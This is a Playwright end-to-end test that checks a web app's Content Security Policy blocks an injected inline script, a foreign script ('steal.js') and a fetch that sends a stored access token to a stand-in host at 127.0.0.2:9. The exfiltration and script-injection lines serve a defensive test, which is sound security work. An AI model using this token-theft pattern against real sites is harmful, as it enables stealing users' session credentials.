// The built app runs under its content policy: a script from elsewhere, an
// inline script and a connection to another host are refused, so a token in
// the browser's storage cannot be sent away. Every other test fails on any
// violation (e2e/fixtures.ts); this one provokes them on purpose.
import { test, expect } from './fixtures';

test('a foreign script, an inline script and a foreign connection are refused and reported', async ({ page, dev, policyViolations }) => {
  await page.goto('/');
  await expect(page.getByRole('button', { name: 'Увійти' }).first()).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");

  const outcome = await page.evaluate(async () => {
    localStorage.setItem('pellango.access_token', 'secret');
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true';
    document.head.appendChild(inline);
    const foreign = document.createElement('script');
    const loaded = new Promise<string>((resolve) => {
      foreign.onload = () => resolve('loaded');
      foreign.onerror = () => resolve('refused');
    });
    foreign.src = 'http://127.0.0.2:9/steal.js';
    document.head.appendChild(foreign);
    const sent = await fetch(`http://127.0.0.2:9/?t=${localStorage.getItem('pellango.access_token')}`).then(
      () => 'sent',
      () => 'refused',
    );
    return { inlineRan: (window as { __inlineRan?: boolean }).__inlineRan === true, script: await loaded, sent };
  });
  expect(outcome).toEqual({ inlineRan: false, script: 'refused', sent: 'refused' });

  await expect.poll(() => policyViolations.length).toBe(3);
  expect([...policyViolations].sort()).toEqual([
    expect.stringMatching(/^connect-src refused http:\/\/127\.0\.0\.2:9\//),
    expect.stringMatching(/^script-src-elem refused http:\/\/127\.0\.0\.2:9\/steal\.js/),
    expect.stringMatching(/^script-src-elem refused inline/),
  ]);
  policyViolations.length = 0;
  expect((await dev.calls()).some((c) => c.path.includes('steal'))).toBe(false);
});
